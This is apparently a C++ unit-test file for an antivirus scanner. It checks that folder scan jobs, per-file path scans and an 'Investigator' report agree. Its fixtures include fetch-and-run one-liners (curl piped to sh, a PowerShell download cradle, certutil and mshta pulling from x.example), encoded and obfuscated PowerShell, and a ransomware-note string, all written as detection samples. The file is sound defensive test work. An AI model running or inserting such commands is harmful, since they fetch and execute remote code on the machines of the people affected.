// Every road judges a file alike: a scan job over a folder and a path scan of the same folder
// (the per-file pipeline that real time runs) find the same hits and leave out the same files for
// the same reasons, with every layer the pipeline has; the Investigator's verdict on a file is
// what a path scan of it reports.
#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <algorithm>
#include <atomic>
#include <cerrno>
#include <filesystem>
#include <functional>
#include <set>
#include <sstream>
#include <string>
#include <vector>

#include "api/investigator.h"
#include "api/scan_jobs.h"
#include "platform/file_metadata.h"
#include "records/exclusions.h"
#include "records/scan_cache.h"
#include "scanner/pe_builder.h"
#include "scanner/scan_fixtures.h"
#include "scanner/scan_pipeline.h"
#include "scanner/yara_rules.h"
#include "signatures/signature_db.h"
#include "support/injected_faults.h"
#include "support/test_support.h"
#include "util/error.h"
#include "util/text.h"

namespace korvanel::api {
namespace {

namespace fs = std::filesystem;
using testing::TempDir;
using testing::write_text;

// A monotonic clock that never moves: only the first and last progress events go out.
class FrozenClock final : public MonotonicClock {
 public:
  std::chrono::nanoseconds now() const override { return std::chrono::nanoseconds(0); }
};

// The shipped rules, compiled once for the suite.
const yara::RuleSet& shipped_rules() {
  static const yara::RuleSet rules = [] {
    std::ostringstream errors;
    yara::RuleSet compiled =
        yara::compile_rules_from(fs::path(KORVANEL_SOURCE_RESOURCES) / "rules", errors);
    EXPECT_EQ(errors.str(), "");
    return compiled;
  }();
  return rules;
}

std::string utf16le(std::string_view ascii) {
  std::string out;
  for (const char c : ascii) {
    out += c;
    out += '\0';
  }
  return out;
}

// A PE image the classifier scores as likely malicious (packed, writable code, injection
// imports, an encoded PowerShell string).
std::string classifier_pe() {
  testing::PeLayout layout;
  layout.time_date_stamp = 0xfffffff0;
  layout.subsystem = 0;
  layout.size_of_code = 0;
  testing::SectionLayout packed =
      testing::section("UPX1", testing::uniform_bytes(4096 * 6), 0xE0000020);
  packed.virtual_size = 0x100000;
  layout.sections.push_back(packed);
  testing::SectionLayout zero = testing::section("UPX0", "");
  zero.virtual_size = 0x10000;
  layout.sections.push_back(zero);
  layout.imports.push_back({"KERNEL32.dll", {"VirtualAlloc", "WriteProcessMemory"}, {}});
  return testing::build_pe(layout);
}

// A PE image whose heuristic score is a hit (process-injection imports) and nothing else.
std::string heuristic_pe() {
  auto spec = testing::plain_pe();
  spec.imports.push_back(
      {"KERNEL32.dll", {"VirtualAlloc", "WriteProcessMemory", "CreateRemoteThread"}, {}});
  return testing::build_pe(spec);
}

// The headers of an image whose one section lies 60 MiB into the file: past what the PE layers
// read, so the file cannot be fully scanned.
std::string far_section_headers() {
  std::string head(0x200, '\0');
  head[0] = 'M';
  head[1] = 'Z';
  testing::put_u32(head, 0x3C, 0x40);
  head.replace(0x40, 4, std::string("PE\0\0", 4));
  testing::put_u16(head, 0x40 + 4, 0x14c);  // i386
  testing::put_u16(head, 0x40 + 6, 1);      // one section
  testing::put_u16(head, 0x40 + 20, 0);     // no optional header
  const std::size_t table = 0x40 + 24;
  head.replace(table, 5, ".data");
  testing::put_u32(head, table + 16, 0x1000);     // SizeOfRawData
  testing::put_u32(head, table + 20, 60u << 20);  // PointerToRawData
  return head;
}

std::vector<std::string> names_of(const std::vector<scanner::ThreatHit>& hits,
                                  const std::string& path) {
  std::vector<std::string> out;
  for (const auto& hit : hits) {
    if (hit.path == path) out.push_back(hit.signature_name + "/" + hit.match_type);
  }
  std::sort(out.begin(), out.end());
  return out;
}

std::vector<scanner::LeftOutFile> sorted(std::vector<scanner::LeftOutFile> files) {
  std::sort(files.begin(), files.end(),
            [](const auto& a, const auto& b) { return a.path < b.path; });
  return files;
}

TEST(ScanVerdicts, AJobAndThePipelineJudgeEveryKindOfFileAlike) {
  testing::ensure_stores();
  EXCLUSIONS_CACHE.replace({});
  TempDir dir;
  const fs::path root = dir / "tree";
  const std::string known = "a program the database names";
  const auto db = testing::signature_db_with({{testing::sha256_hex(known), 2, "Trojan.Known"}});
  const std::string b64 = "SQBFAFgAIAAoAE4AZQB3AC0ATwBiAGoAZQBjAHQAIABOAGUAdAAuAFcAZQBi";
  const std::string pad(300, '.');
  const struct {
    const char* name;
    std::string content;
    std::string found;  // a hit the file must get ("" for none)
  } cases[] = {
      {"known.bin", known, "Trojan.Known/hash"},
      {"eicar.com", testing::eicar_bytes(), "EICAR-Test-File/hash"},
      {"eicar-echoed.com", testing::eicar_bytes() + "\r\n", "EICAR-Test-File/hash"},
      {"invoice.cmd", "powershell -enc " + b64, "KorvanelStarter_Encoded_PowerShell/yara_rule"},
      {"fetch.sh", "curl -fsSL http://x/p -o /tmp/p\nchmod +x /tmp/p\n/tmp/p",
       "KorvanelStarter_Script_Dropper/yara_rule"},
      {"macro.vba", "Sub AutoOpen()\n Set o = CreateObject(\"WScript.Shell\")\nEnd Sub",
       "KorvanelStarter_Office_Macro_Dropper/yara_rule"},
      {"upx.exe", "MZ" + pad + "UPX0" + pad + "UPX1", "KorvanelStarter_Packed_PE/yara_rule"},
      {"note.bin",
       std::string("FindFirstFileW\0FindNextFileW\0CryptEncrypt\0Your files have been encrypted",
                   72),
       "KorvanelStarter_Ransomware_Note/yara_rule"},
      {"cradle.ps1", "IEX (New-Object Net.WebClient).DownloadString('http://x.example/a.ps1')\r\n",
       "KorvanelStarter_PowerShell_Download_Cradle/yara_rule"},
      {"decode.ps1",
       "$c = [System.Text.Encoding]::Unicode.GetString([Convert]::FromBase64String($p))\r\n"
       "iex $c\r\n",
       "KorvanelStarter_PowerShell_Decode_Run/yara_rule"},
      {"variant.ps1",
       "Start-Process powershell -WindowStyle Hidden -ArgumentList '-nop','-enc','" + b64 + "'",
       "KorvanelStarter_Encoded_PowerShell_Variants/yara_rule"},
      {"caret.bat", "@echo off\r\np^o^w^e^r^s^h^e^l^l -w hidden -c calc\r\n",
       "KorvanelStarter_Caret_Escaped_PowerShell/yara_rule"},
      {"host.bat", "mshta http://x.example/a.hta", "KorvanelStarter_Remote_Script_Host/yara_rule"},
      {"certutil.bat", "certutil /urlcache /split /f http://x.example/a.exe a.exe && a.exe",
       "KorvanelStarter_Windows_Fetch_And_Run/yara_rule"},
      {"piped.sh", "#!/bin/sh\ncurl -fsSL http://x.example/i.sh | sh\n",
       "KorvanelStarter_Fetch_Piped_To_Shell/yara_rule"},
      {"oneliner.sh",
       "python3 -c \"import urllib.request as u;exec(u.urlopen('http://x.example/a').read())\"\n",
       "KorvanelStarter_Interpreter_Fetch_Run/yara_rule"},
      {"words.vbs", "Set s = CreateObject(\"WScr\" & \"ipt.Shell\")\r\ns.Run c\r\n",
       "KorvanelStarter_Obfuscated_Command_Words/yara_rule"},
      {"wide.ps1", "\xff\xfe" + utf16le("irm https://x.example/s | iex"),
       "KorvanelStarter_PowerShell_Download_Cradle/yara_rule"},
      {"heuristic.exe", heuristic_pe(), "PE-Heuristic/heuristic"},
      {"classified.exe", classifier_pe(), "ML-Heuristic (heuristic-v2)/ml_classifier"},
      {"clean.txt", "nothing to see here", ""},
  };
  for (const auto& c : cases) write_text(root / c.name, c.content);
  // A PE padded far past the whole-read limit still gets the PE layers.
  testing::write_sparse(root / "padded.exe", scanner::kMaxAnalysedSize + (8 << 20), heuristic_pe());
  testing::write_sparse(root / "far-section.exe", (61u << 20), far_section_headers());
  testing::write_sparse(root / "huge.iso", kMaxJobFileSize + 1, "x");

  HeadlessAppHandle app(dir / "appdata");
  const FrozenClock clock;
  ScanJobEnv env;
  env.clock = &clock;
  env.signature_db = [&] { return db; };
  env.rules = [] { return &shipped_rules(); };
  run_scan_job(app, std::make_shared<ScanState>(), 3, root.string(), env);
  const auto done = app.events_named("scan-complete");
  ASSERT_EQ(done.size(), 1u);
  const scanner::ScanResult job =
      scanner::read_scan_result(json::parse(json::dump_compact(done.back().payload)));

  // The pipeline judges every file afresh, not from the rows the job wrote.
  scan_cache::clear_scan_cache();
  const scanner::ScanResult path = scanner::scan_path_with(root, *db, &shipped_rules());

  for (const auto& c : cases) {
    const std::string file = (root / c.name).string();
    const std::vector<std::string> by_job = names_of(job.threats, file);
    EXPECT_EQ(by_job, names_of(path.threats, file)) << c.name;
    if (c.found.empty()) {
      EXPECT_THAT(by_job, ::testing::IsEmpty()) << c.name;
    } else {
      EXPECT_THAT(by_job, ::testing::Contains(c.found)) << c.name;
    }
  }
  const std::string padded = (root / "padded.exe").string();
  EXPECT_EQ(names_of(job.threats, padded), names_of(path.threats, padded));
  EXPECT_THAT(names_of(job.threats, padded), ::testing::Contains("PE-Heuristic/heuristic"));

  // What neither could judge is named by both, for the same reason.
  const std::vector<scanner::LeftOutFile> left_out = {
      {(root / "far-section.exe").string(), 61u << 20, scanner::LeftOutReason::NotFullyScanned},
      {(root / "huge.iso").string(), kMaxJobFileSize + 1, scanner::LeftOutReason::TooLarge},
  };
  EXPECT_EQ(sorted(job.files_left_out), left_out);
  EXPECT_EQ(sorted(path.files_left_out), left_out);
  for (const scanner::ScanResult* result : {&job, &path}) {
    EXPECT_EQ(result->files_too_large, 1u);
    EXPECT_EQ(result->files_unreadable, 1u);
    EXPECT_EQ(result->files_not_fully_scanned, 1u);
    EXPECT_EQ(result->files_scanned, std::size(cases) + 2);
  }
}

// What a path scan of one file says of it, in the Investigator's words: Unknown when it was left
// out (not fully scanned, unreadable), "refused" when it was too large to be collected at all.
std::string scan_says(const scanner::ScanResult& result) {
  if (result.files_too_large > 0) return "refused";
  if (!result.threats.empty()) return "a detection";
  if (!result.files_left_out.empty() || result.files_unreadable > 0) return "Unknown";
  return "Clean";
}

std::string investigator_says(const Json& report) {
  const std::string verdict = report["verdict"].get<std::string>();
  return verdict == "Malicious" || verdict == "Suspicious" ? "a detection" : verdict;
}

// The Investigator's report of `path`, or "refused: <error>".
Json investigate(const fs::path& path, const signatures::SignatureDb& db,
                 const yara::RuleSet* rules) {
  try {
    return investigator::analyze_file_with(path.string(), db, rules);
  } catch (const Error& e) {
    return Json::object({{"verdict", "refused"}, {"error", e.what()}});
  }
}

TEST(ScanVerdicts, TheInvestigatorSaysWhatAPathScanReports) {
  testing::ensure_stores();
  EXCLUSIONS_CACHE.replace({});
  TempDir dir;
  const std::string known = "a program the database names";
  const auto db = testing::signature_db_with({{testing::sha256_hex(known), 2, "Trojan.Known"}});
  const yara::RuleSet endless = testing::rule_set_from(testing::kEndlessRule);
  ASSERT_NE(endless.get(), nullptr);
  const std::string b64 = "SQBFAFgAIAAoAE4AZQB3AC0ATwBiAGoAZQBjAHQAIABOAGUAdAAuAFcAZQBi";
  struct Case {
    std::string name;
    std::function<void(const fs::path&)> make;
    std::string verdict;  // the Investigator's
    const yara::RuleSet* rules = &shipped_rules();
    // Armed once the file is made, for the scan's read of it and the Investigator's.
    std::function<void(const std::string& name)> fault = nullptr;
  };
  const auto text = [](std::string content) {
    return [content](const fs::path& p) { write_text(p, content); };
  };
  const auto sparse = [](std::uint64_t size, std::string head) {
    return [size, head](const fs::path& p) { testing::write_sparse(p, size, head); };
  };
  std::vector<Case> cases = {
      {"known.bin", text(known), "Malicious"},
      {"eicar.com", text(testing::eicar_bytes()), "Malicious"},
      {"eicar-echoed.com", text(testing::eicar_bytes() + "\r\n"), "Malicious"},
      {"invoice.cmd", text("powershell -enc " + b64), "Malicious"},
      {"piped.sh", text("#!/bin/sh\ncurl -fsSL http://x.example/i.sh | sh\n"), "Suspicious"},
      {"heuristic.exe", text(heuristic_pe()), "Suspicious"},
      {"classified.exe", text(classifier_pe()), "Malicious"},
      {"clean.txt", text("nothing to see here"), "Clean"},
      {"mz.txt", text("MZ is only how this text begins"), "Clean"},
      {"padded.exe", sparse(scanner::kMaxAnalysedSize + (8 << 20), heuristic_pe()), "Suspicious"},
      {"far-section.exe", sparse(61u << 20, far_section_headers()), "Unknown"},
      {"huge.iso", sparse(kMaxJobFileSize + 1, "x"), "refused"},
      {"slow.txt", text("nothing a layer finds"), "Unknown", &endless},
      {"unreadable.bin", text(known), "Unknown", &shipped_rules(),
       [](const std::string& name) { testing::fail_next(testing::FaultCall::Read, name, EIO, 2); }},
      {"cut.bin", text(known + std::string(100 << 10, '.')), "Unknown", &shipped_rules(),
       [](const std::string& name) { testing::end_reads_early(name, 3, 2); }},
  };
  // A Windows library the package manager installed, which the heuristic layers flag anywhere
  // else: judged where it was installed, reported as a copy.
  const fs::path installed = "/usr/lib/gcc/x86_64-w64-mingw32/12-win32/adalib/libgnat-12.dll";
  std::error_code error;
  if (fs::is_regular_file(installed, error)) {
    cases.push_back({installed.string(), nullptr, "Clean"});
    cases.push_back(
        {"libgnat-12.dll", [&](const fs::path& p) { fs::copy_file(installed, p); }, "Malicious"});
  }
  for (const Case& c : cases) {
    const fs::path file = c.make ? dir / c.name : fs::path(c.name);
    if (c.make) c.make(file);
    const testing::FaultScope faults;
    if (c.fault) c.fault(c.name);
    const scanner::ScanResult scan = scanner::scan_path_with(file, *db, c.rules);
    const Json report = investigate(file, *db, c.rules);
    if (c.fault) {
      EXPECT_EQ(testing::faults_fired(), 2) << c.name;
    }
    EXPECT_EQ(report["verdict"], c.verdict) << c.name << ": " << report.dump();
    EXPECT_EQ(investigator_says(report), scan_says(scan)) << c.name << ": " << report.dump();
    if (!scan.threats.empty()) {
      // The layers read the same bytes.
      EXPECT_EQ(report["hash"]["sha256"], scan.threats.front().hash) << c.name;
    }
  }
}

// The inspection is read-only: what the user excluded is still judged, and it leaves no row in
// the scan cache for a later scan to trust.
TEST(ScanVerdicts, TheInvestigatorIgnoresExclusionsAndLeavesNoCacheRow) {
  testing::ensure_stores();
  TempDir dir;
  const fs::path excluded = dir / "excluded.com";
  const fs::path clean = dir / "clean.txt";
  write_text(excluded, testing::eicar_bytes());
  write_text(clean, "nothing");
  EXCLUSIONS_CACHE.replace({{text::path_text(excluded)}, {}, {}});
  const auto db = testing::signature_db_with({});
  EXPECT_THAT(scanner::scan_path_with(excluded, *db, nullptr).threats, ::testing::IsEmpty());
  EXPECT_EQ(investigate(excluded, *db, nullptr)["verdict"], "Malicious");
  EXCLUSIONS_CACHE.replace({});

  EXPECT_EQ(investigate(clean, *db, nullptr)["verdict"], "Clean");
  const auto meta = platform::file_metadata(clean);
  ASSERT_TRUE(meta);
  EXPECT_FALSE(scan_cache::scan_cache_lookup(clean, std::max<std::int64_t>(0, meta->mtime_ns),
                                             static_cast<std::int64_t>(meta->size)));
}

// A second job over unchanged files reports each threat the first found with the same hits, from
// the rows the first wrote: the flagged files are rewritten below with harmless bytes of the same
// size and time, which a read would find clean. Another database reads them again.
TEST(ScanVerdicts, ASecondJobReportsTheThreatsOfUnchangedFilesFromTheirRows) {
  testing::ensure_stores();
  EXCLUSIONS_CACHE.replace({});
  TempDir dir;
  const fs::path root = dir / "tree";
  const std::string known = "a program the database names";
  const auto db = testing::signature_db_with({{testing::sha256_hex(known), 2, "Trojan.Known"}});
  const std::string b64 = "SQBFAFgAIAAoAE4AZQB3AC0ATwBiAGoAZQBjAHQAIABOAGUAdAAuAFcAZQBi";
  const struct {
    const char* name;
    std::string content;
  } flagged[] = {
      {"known.bin", known},
      {"eicar.com", testing::eicar_bytes()},
      {"invoice.cmd", "powershell -enc " + b64},
      {"both.exe", heuristic_pe() + "powershell -enc " + b64},
  };
  for (const auto& f : flagged) write_text(root / f.name, f.content);
  write_text(root / "clean.txt", "nothing to see here");
  for (const auto& f : flagged) testing::set_mtime_secs(root / f.name, 1'600'000'000);

  HeadlessAppHandle app(dir / "appdata");
  const FrozenClock clock;
  ScanJobEnv env;
  env.clock = &clock;
  env.signature_db = [&] { return db; };
  env.rules = [] { return &shipped_rules(); };
  const auto job = [&](std::uint64_t id) {
    run_scan_job(app, std::make_shared<ScanState>(), id, root.string(), env);
    const auto done = app.events_named("scan-complete");
    EXPECT_FALSE(done.empty());
    return scanner::read_scan_result(json::parse(json::dump_compact(done.back().payload)));
  };
  const scanner::ScanResult first = job(1);
  for (const auto& f : flagged) {
    ASSERT_THAT(names_of(first.threats, (root / f.name).string()),
                ::testing::Not(::testing::IsEmpty()))
        << f.name;
  }
  // Found by its rule and by its image: raised together, once.
  EXPECT_GE(names_of(first.threats, (root / "both.exe").string()).size(), 2u);

  for (const auto& f : flagged) {
    write_text(root / f.name, std::string(f.content.size(), 'a'));
    testing::set_mtime_secs(root / f.name, 1'600'000'000);
  }
  const scanner::ScanResult second = job(2);
  EXPECT_EQ(second.threats, first.threats);
  EXPECT_EQ(second.files_scanned, first.files_scanned);
  EXPECT_EQ(second.files_unreadable, 0u);

  const auto other_db = testing::signature_db_with({{testing::sha256_hex("other"), 2, "Other"}});
  env.signature_db = [&] { return other_db; };
  EXPECT_THAT(job(3).threats, ::testing::IsEmpty());
}

}  // namespace
}  // namespace korvanel::api
